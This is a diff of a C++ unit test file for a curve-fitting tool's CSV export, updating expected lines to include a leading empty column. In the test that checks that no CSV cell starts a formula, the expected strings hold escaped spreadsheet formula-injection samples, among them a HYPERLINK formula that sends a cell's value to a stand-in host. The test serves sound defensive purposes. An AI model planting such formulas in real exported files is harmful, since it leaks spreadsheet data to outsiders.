@@ -87,7 +87,7 @@ TEST_F(InputOutputTest, AFailedWriteIsAnErrorAndKeepsTheOldFile) {
   const ProgramRun piped =
       RunProgram({"--curve", "4pl", "--samples", samples, "--csv", "/dev/stdout", kTable});
   EXPECT_EQ(piped.exitCode, 0) << piped.err.toStdString();
-  EXPECT_TRUE(piped.out.contains(QStringLiteral("\r\nP02,"))) << piped.out.toStdString();
+  EXPECT_TRUE(piped.out.contains(QStringLiteral("\r\n,P02,"))) << piped.out.toStdString();
 
   const ProgramRun full =
       RunProgramWith({"--curve", "4pl", "--report", kTable}, {{}, QStringLiteral("/dev/full"), {}});
@@ -119,9 +119,9 @@ TEST_F(InputOutputTest, NoCsvCellStartsAFormula) {
   const QString csv = dir.filePath("samples.csv");
   ASSERT_EQ(RunProgram({"--curve", "4pl", "--samples", samples, "--csv", csv, kTable}).exitCode, 0);
   const QString text = QString::fromUtf8(Read(csv));
-  EXPECT_TRUE(text.contains(QStringLiteral("\r\n\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,")));
-  EXPECT_TRUE(text.contains(QStringLiteral("\r\n'+SUM(1;2),")));
-  EXPECT_TRUE(text.contains(QStringLiteral("\r\n'@A1,")));
+  EXPECT_TRUE(text.contains(QStringLiteral("\r\n,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,")));
+  EXPECT_TRUE(text.contains(QStringLiteral("\r\n,'+SUM(1;2),")));
+  EXPECT_TRUE(text.contains(QStringLiteral("\r\n,'@A1,")));
 
   Write("=1+2.csv", bench::GeneratedPlateText(3).toUtf8());
   const ProgramRun plate = RunProgramWith(
